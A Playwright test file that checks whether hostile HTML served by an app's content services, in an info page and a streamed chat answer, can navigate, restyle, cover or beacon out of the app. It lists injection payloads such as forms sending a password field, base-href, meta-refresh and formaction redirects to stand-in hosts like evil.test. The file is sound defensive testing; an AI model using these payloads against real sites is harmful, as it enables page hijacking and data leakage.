import type { Page } from "@playwright/test";
import { expect, paths, seedPrefs, startOnExplore, test } from "./fixtures";

// Content that tried to take the app away: navigate it, submit a form into its address bar, restyle
// or cover it, or beacon to another host. Each carries a visible text to tap.
const vectors = [
  '<img src="/assets/icons/arrow.png" usemap="#m" alt="map picture" width="60" height="60"><map name="m"><area href="https://evil.test/area" shape="default" alt="area link"></map>',
  '<form action="https://evil.test/get" method="get"><input name="password" value="p"><button>GET form</button></form>',
  '<form action="/post" method="post"><button>POST form</button></form>',
  "<style>body { display: none } header { visibility: hidden }</style><p>style element</p>",
  '<div style="position: fixed; inset: 0; z-index: 99999; background: url(https://beacon.test/b.png) red">fixed overlay</div>',
  '<base href="https://evil.test/"><a href="next">base link</a>',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/meta"><p>meta refresh</p>',
  '<svg width="80" height="20"><a href="https://evil.test/svg"><text y="15">svg link</text></a></svg>',
  '<button formaction="https://evil.test/formaction">formaction</button>',
];
const hostile = vectors.join("\n");

/**
 * Waits until the page has run `turns` more tasks of its event loop: a navigation, submission or popup
 * that a tap started is queued by then. A message channel, since the fake clock holds timers and frames.
 */
async function eventLoopTurns(page: Page, turns: number) {
  for (let i = 0; i < turns; i++) {
    await page.evaluate(
      () =>
        new Promise<void>((done) => {
          const channel = new MessageChannel();
          channel.port1.onmessage = () => done();
          channel.port2.postMessage(0);
        }),
    );
  }
}

/** Taps everything the hostile content drew, and checks that the app stayed whole. */
async function tapAllAndCheck(page: Page, region: ReturnType<Page["locator"]>) {
  const appUrl = page.url();
  const foreign: string[] = [];
  page.on("request", (request) => {
    const { hostname } = new URL(request.url());
    if (hostname !== "127.0.0.1") foreign.push(request.url());
  });
  const popups: string[] = [];
  page.context().on("page", (popup) => popups.push(popup.url()));

  for (const text of [
    "map picture",
    "GET form",
    "POST form",
    "style element",
    "fixed overlay",
    "base link",
    "meta refresh",
    "svg link",
    "formaction",
  ]) {
    const target = region.getByText(text, { exact: false }).first();
    if ((await target.count()) > 0) await target.click({ force: true });
    const picture = region.getByAltText(text);
    if ((await picture.count()) > 0) await picture.first().click({ force: true });
  }
  await eventLoopTurns(page, 2);
  expect(page.url()).toBe(appUrl);
  expect(foreign).toEqual([]);
  expect(popups).toEqual([]);
  // Nothing covers the app bar: the element at its centre belongs to it.
  const header = page.locator("header:visible").last();
  await expect(header).toBeVisible();
  const box = (await header.boundingBox())!;
  const isOwn = await page.evaluate(({ x, y }) => !!document.elementFromPoint(x, y)?.closest("header"), {
    x: box.x + box.width / 2,
    y: box.y + box.height / 2,
  });
  expect(isOwn).toBe(true);
  expect(await region.locator("form, style, map, area, base, meta, svg, iframe, [style]").count()).toBe(0);
}

// On the explore screen first: opening a screen before the start-up process has replaced the stack
// would see it wiped by that replacement.
async function pastSplash(page: Page) {
  await seedPrefs(page, { onboardingSeen: true });
  await startOnExplore(page);
}

test.describe("content from the services cannot take the app away", () => {
  // The page's policy blocks the hostile base, styles and handlers as the sanitiser parses them.
  test.use({ expectedPolicyBlocks: ["base-uri", "style-src-elem", "style-src-attr", "script-src-attr"] });

  test("an information page with hostile HTML", async ({ page, control }) => {
    await control.override("content", {
      path: paths.generalContent,
      match: { page: "divedud-about" },
      body: JSON.stringify([{ sec_1_heading: "About", sec_1_text: hostile }]),
    });
    await pastSplash(page);
    await page.evaluate(() =>
      (window as unknown as { __kavraOpen: (...args: unknown[]) => void }).__kavraOpen(
        "AppInfoPage",
        "About Us",
      ),
    );
    const text = page.locator(".app-info-page__text");
    await expect(text.getByText("fixed overlay")).toBeVisible();
    await tapAllAndCheck(page, text);
  });

  test("an answer with hostile HTML, while typing and when done", async ({ page, control }) => {
    await control.override("content", {
      path: paths.primaryAnswer,
      body: JSON.stringify([{ answer: hostile }]),
    });
    await pastSplash(page);
    await page.evaluate(() =>
      (window as unknown as { __kavraOpen: (...args: unknown[]) => void }).__kavraOpen(
        "SearchchatWorkin",
        "What is the cost of living?",
      ),
    );
    const entry = page.getByRole("log", { name: "Conversation" }).locator("article").first();
    await page.clock.runFor(400);
    await tapAllAndCheck(page, entry.locator(".answer-body"));
    for (let i = 0; i < 40 && (await entry.getAttribute("aria-busy")) !== "false"; i++)
      await page.clock.runFor(250);
    await expect(entry.getByText("fixed overlay")).toBeVisible();
    await tapAllAndCheck(page, entry.locator(".answer-body"));
  });
});
